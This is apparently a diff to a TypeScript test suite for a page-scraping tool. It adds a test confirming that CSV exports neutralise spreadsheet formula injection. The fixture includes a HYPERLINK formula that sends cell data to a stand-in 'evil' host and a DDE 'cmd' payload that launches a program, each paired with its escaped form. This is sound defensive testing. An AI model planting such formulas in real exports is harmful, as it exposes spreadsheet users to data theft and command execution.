@@ -20,6 +20,13 @@ const contracts = `<ul id="list"></ul><button id="next">下一页</button><scrip
   show();
 </script>`;
 
+/** What a page shows, and what the user's spreadsheet gets. */
+const cells = [
+  [`=HYPERLINK("http://evil/?d="&amp;A1,"点此核对")`, `'=HYPERLINK(""http://evil/?d=""&A1,""点此核对"")`],
+  [`+cmd|' /C calc'!A0`, `'+cmd|' /C calc'!A0`],
+  ...['+86 138 0000 0000', '-5℃', '@周远', '合计(元)'].map(text => [text, text]),
+];
+
 let site: Site;
 beforeAll(async () => {
   site = await startSite({
@@ -27,6 +34,7 @@ beforeAll(async () => {
     '/count': `<button onclick="document.title = Number(document.title) + 1">加一</button><script>document.title = 0</script>`,
     '/fields': `<p id="who" title="全名">张三</p><input id="none"><b id="blank"></b><i id="price">价格 42 元</i>`,
     '/frame': '<iframe src="/fields"></iframe>',
+    '/formulas': `<ul>${cells.map(([cell]) => `<li>${cell}</li>`).join('')}</ul>`,
   });
 });
 afterAll(() => site.close());
@@ -124,6 +132,15 @@ test('files of one run: two with the same name stay separate, one key shares a f
   expect(readdirSync(folder).sort()).toEqual(['名单.json', '名单_2.json']);
   expect(lasting.map(text => JSON.parse(text))).toEqual([['张三'], ['张三'], ['张三', '价格 42 元']]);
   expect(events.filter(({ stage }) => stage === 'artifact-updated')).toHaveLength(3);
+});
+
+test('a page can’t put formulas into the user’s spreadsheet', async () => {
+  const { run } = await setup.open(`${site.origin}/formulas`);
+  const { artifacts } = await run([
+    { id: 'all', action: 'forEach', over: { css: 'li' }, body: ['read'] },
+    { id: 'read', action: 'extract', locator: { css: 'li', scope: 'loopItem' }, outputMode: 'file', outputFormat: 'csv' },
+  ]);
+  expect(readFileSync(artifacts[0].path, 'utf8')).toBe(`"内容"\n${cells.map(([, text]) => `"${text}"\n`).join('')}`);
 });
 
 test('a record that lacks a required field is not collected; a single value in the file of records keeps its line', async () => {
